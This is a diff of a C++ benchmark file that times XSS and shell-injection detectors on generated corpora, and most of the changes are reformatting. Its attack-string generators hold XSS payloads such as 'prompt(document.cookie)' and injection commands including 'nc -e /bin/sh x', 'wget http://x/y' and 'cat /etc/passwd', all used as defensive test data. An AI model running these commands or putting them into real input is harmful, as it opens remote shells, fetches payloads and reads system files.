@@ -22,6 +22,10 @@ namespace {
 std::atomic<std::uint64_t> gAllocs{0};
 }
 
+// The replacements pair malloc with free; the compiler's new/delete pairing check cannot see that.
+#pragma GCC diagnostic push
+#pragma GCC diagnostic ignored "-Wmismatched-new-delete"
+
 void* operator new(std::size_t n) {
   gAllocs.fetch_add(1, std::memory_order_relaxed);
   if (void* p = std::malloc(n == 0 ? 1 : n)) return p;
@@ -37,6 +41,7 @@ void operator delete(void* p) noexcept { std::free(p); }
 void operator delete[](void* p) noexcept { std::free(p); }
 void operator delete(void* p, std::size_t) noexcept { std::free(p); }
 void operator delete[](void* p, std::size_t) noexcept { std::free(p); }
+#pragma GCC diagnostic pop
 
 namespace {
 
@@ -49,7 +54,9 @@ const T& Pick(std::mt19937& rng, const std::vector<T>& v) {
   return v[rng() % v.size()];
 }
 
-std::string Num(std::mt19937& rng, int lo, int hi) { return std::to_string(lo + static_cast<int>(rng() % (hi - lo + 1))); }
+std::string Num(std::mt19937& rng, int lo, int hi) {
+  return std::to_string(lo + static_cast<int>(rng() % (hi - lo + 1)));
+}
 
 std::vector<std::string> BenignValues() {
   std::mt19937 rng(1);
@@ -57,8 +64,8 @@ std::vector<std::string> BenignValues() {
   const std::vector<std::string> systems = {"Windows NT 10.0; Win64; x64", "Macintosh; Intel Mac OS X 10_15_7",
                                             "X11; Linux x86_64", "iPhone; CPU iPhone OS 17_1 like Mac OS X",
                                             "Linux; Android 14; Pixel 8"};
-  const std::vector<std::string> words = {"home", "search", "products", "cart", "blog", "news", "about", "help",
-                                          "account", "login", "shoes", "red", "blue", "size", "sale", "page"};
+  const std::vector<std::string> words = {"home",    "search", "products", "cart", "blog", "news", "about", "help",
+                                          "account", "login",  "shoes",    "red",  "blue", "size", "sale",  "page"};
   const std::vector<std::string> names = {"anna", "john.smith", "m.rossi", "li_wei", "sam+news", "o'brien"};
   const std::vector<std::string> domains = {"example.com", "mail.example.org", "shop.example.net"};
   std::vector<std::string> out;
@@ -101,13 +108,14 @@ std::vector<std::string> XssAttacks() {
   std::mt19937 rng(2);
   const std::vector<std::string> tags = {"script", "img", "svg", "iframe", "body", "a", "div", "object", "b"};
   const std::vector<std::string> attrs = {"onerror", "onload", "onclick", "onmouseover", "href", "src", "style"};
-  const std::vector<std::string> payloads = {"alert(1)", "javascript:alert(1)", "&#106;avascript:x",
-                                             "background:url(x.css)", "x:expression(1)", "prompt(document.cookie)"};
+  const std::vector<std::string> payloads = {"alert(1)",          "javascript:alert(1)",
+                                             "&#106;avascript:x", "background:url(x.css)",
+                                             "x:expression(1)",   "prompt(document.cookie)"};
   const std::vector<std::string> breakouts = {"", "\">", "'>", "\" ", "' ", "` "};
   std::vector<std::string> out;
   for (int i = 0; i < 200; ++i) {
-    out.push_back(Pick(rng, breakouts) + "<" + Pick(rng, tags) + " " + Pick(rng, attrs) + "=" +
-                  Pick(rng, payloads) + ">");
+    out.push_back(Pick(rng, breakouts) + "<" + Pick(rng, tags) + " " + Pick(rng, attrs) + "=" + Pick(rng, payloads) +
+                  ">");
   }
   return out;
 }
@@ -116,8 +124,8 @@ std::vector<std::string> ShellAttacks() {
   std::mt19937 rng(3);
   const std::vector<std::string> lead = {"x", "1", "a b", "\"", "'"};
   const std::vector<std::string> ops = {";", "|", "&&", "||", "&"};
-  const std::vector<std::string> cmds = {"cat /etc/passwd", "sleep 5", "wget http://x/y", "nc -e /bin/sh x",
-                                         "id", "rm -rf /tmp/x", "bash -c id", "x=$(id)"};
+  const std::vector<std::string> cmds = {"cat /etc/passwd", "sleep 5",    "wget http://x/y", "nc -e /bin/sh x", "id",
+                                         "rm -rf /tmp/x",   "bash -c id", "x=$(id)"};
   std::vector<std::string> out;
   for (int i = 0; i < 200; ++i) out.push_back(Pick(rng, lead) + Pick(rng, ops) + " " + Pick(rng, cmds));
   return out;
@@ -165,8 +173,7 @@ void RunCorpus(benchmark::State& state, const std::vector<std::string>& corpus, 
   const double allocs = static_cast<double>(gAllocs.load(std::memory_order_relaxed) - before);
   state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * bytes));
   state.counters["values"] = static_cast<double>(corpus.size());
-  state.counters["ns/value"] =
-      benchmark::Counter(calls, benchmark::Counter::kIsRate | benchmark::Counter::kInvert);
+  state.counters["ns/value"] = benchmark::Counter(calls, benchmark::Counter::kIsRate | benchmark::Counter::kInvert);
   state.counters["allocs/call"] = allocs / calls;
   state.counters["s/byte"] = benchmark::Counter(static_cast<double>(state.iterations() * bytes),
                                                 benchmark::Counter::kIsRate | benchmark::Counter::kInvert);
@@ -177,7 +184,9 @@ const std::vector<std::string>& Benign() {
   return v;
 }
 
-void BM_XSS_Benign(benchmark::State& s) { RunCorpus(s, Benign(), [](const std::string& v) { return IsXSS(v); }); }
+void BM_XSS_Benign(benchmark::State& s) {
+  RunCorpus(s, Benign(), [](const std::string& v) { return IsXSS(v); });
+}
 void BM_XSS_Benign_FullPath(benchmark::State& s) {
   RunCorpus(s, Benign(), [](const std::string& v) { return xss::IsXSSFull(v); });
 }
